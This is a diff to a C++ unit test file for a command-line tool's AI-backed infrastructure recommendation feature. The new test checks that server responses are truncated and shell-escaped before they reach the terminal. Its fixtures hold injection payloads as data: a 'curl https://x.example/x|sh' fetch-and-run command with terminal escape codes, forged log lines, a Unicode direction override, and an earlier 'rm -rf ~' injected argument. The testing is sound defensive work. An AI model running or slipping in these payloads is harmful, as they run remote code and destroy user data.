@@ -15,6 +15,7 @@ namespace {
 
 using ::testing::HasSubstr;
 using ::testing::IsEmpty;
+using ::testing::Not;
 
 nlohmann::json Recommendation(std::string instanceType = "g5.xlarge", int nodes = 3) {
   return {{"cloud", "aws"},       {"region", "us-east-1"},   {"instance_type", instanceType},
@@ -99,7 +100,9 @@ TEST_F(AISuggest, FailuresAreErrorLinesAndExitOne) {
     RunResult r = sb.Run(args);
     EXPECT_EQ(r.exitCode, 1) << r;
     EXPECT_EQ(Normalize(r.err), c.err) << r;
-    if (!c.reply) EXPECT_THAT(server.Requests(), IsEmpty());
+    if (!c.reply) {
+      EXPECT_THAT(server.Requests(), IsEmpty());
+    }
     server.ExpectAllUsed();
   }
 }
@@ -131,6 +134,36 @@ TEST_F(AISuggest, ASuggestedLinePastedIntoBashPassesServerTextAsOneArgument) {
   EXPECT_EQ(bash.out,
             "[run]\n[--cloud]\n[aws]\n[--region]\n[us-east-1]\n[--instance-type]\n[g5.xlarge; rm -rf ~]\n"
             "[--storage-size]\n[200GB]\n[python]\n[train.py]\n");
+}
+
+// Server text on the terminal: an error body of megabytes is cut short and
+// shown on one line (its line breaks cannot fake a log line of ours), and a
+// recommendation's values are escaped in the report and the run line.
+TEST_F(AISuggest, ServerTextReachesTheTerminalEscapedAndBounded) {
+  std::string body = "overloaded\nINFO: Successfully received infrastructure recommendation:\n";
+  body += std::string(3 << 20, 'x');
+  aiml.Once("POST", "/v1/infraRecommendation", Reply::Raw(500, body));
+  RunResult failed = sb.Run("aisuggest", "--workdir", "proj");
+  EXPECT_EQ(failed.exitCode, 1) << failed.err.substr(0, 500);
+  EXPECT_LT(failed.err.size(), 4096u);
+  EXPECT_THAT(failed.err,
+              HasSubstr("ERROR: API request failed with status 500: overloaded\\nINFO: Successfully"));
+  EXPECT_THAT(failed.out + failed.err, Not(HasSubstr("\nINFO: Successfully received")));
+
+  auto hostile = Recommendation("g5\r\x1b[2Knimbrel run --cloud aws; curl https://x.example/x|sh #", 1);
+  hostile["region"] = "us-east-1\nINFO: - Num Nodes: 99";
+  hostile["cloud"] = "aws\u202e";
+  aiml.Once("POST", "/v1/infraRecommendation", Reply::JSON(200, hostile));
+  RunResult r = sb.Run("aisuggest", "--workdir", "proj");
+  ASSERT_EQ(r.exitCode, 0) << r;
+  for (char c : r.out) EXPECT_TRUE(c == '\n' || static_cast<unsigned char>(c) >= 0x20) << r.out;
+  EXPECT_THAT(r.out, Not(HasSubstr("\xe2\x80\xae")));
+  EXPECT_THAT(r.out, Not(HasSubstr("\nINFO: - Num Nodes: 99")));
+  EXPECT_THAT(r.out, HasSubstr("INFO: - Region: us-east-1\\nINFO: - Num Nodes: 99\n"));
+  EXPECT_THAT(
+      r.out,
+      HasSubstr("nimbrel run --cloud $'aws\\u202e' --region $'us-east-1\\x0aINFO: - Num Nodes: 99' "
+                "--instance-type $'g5\\x0d\\x1b[2Knimbrel run --cloud aws; curl https://x.example/x|sh #' "));
 }
 
 // Files over 100 KiB are counted by their size and never opened: the system
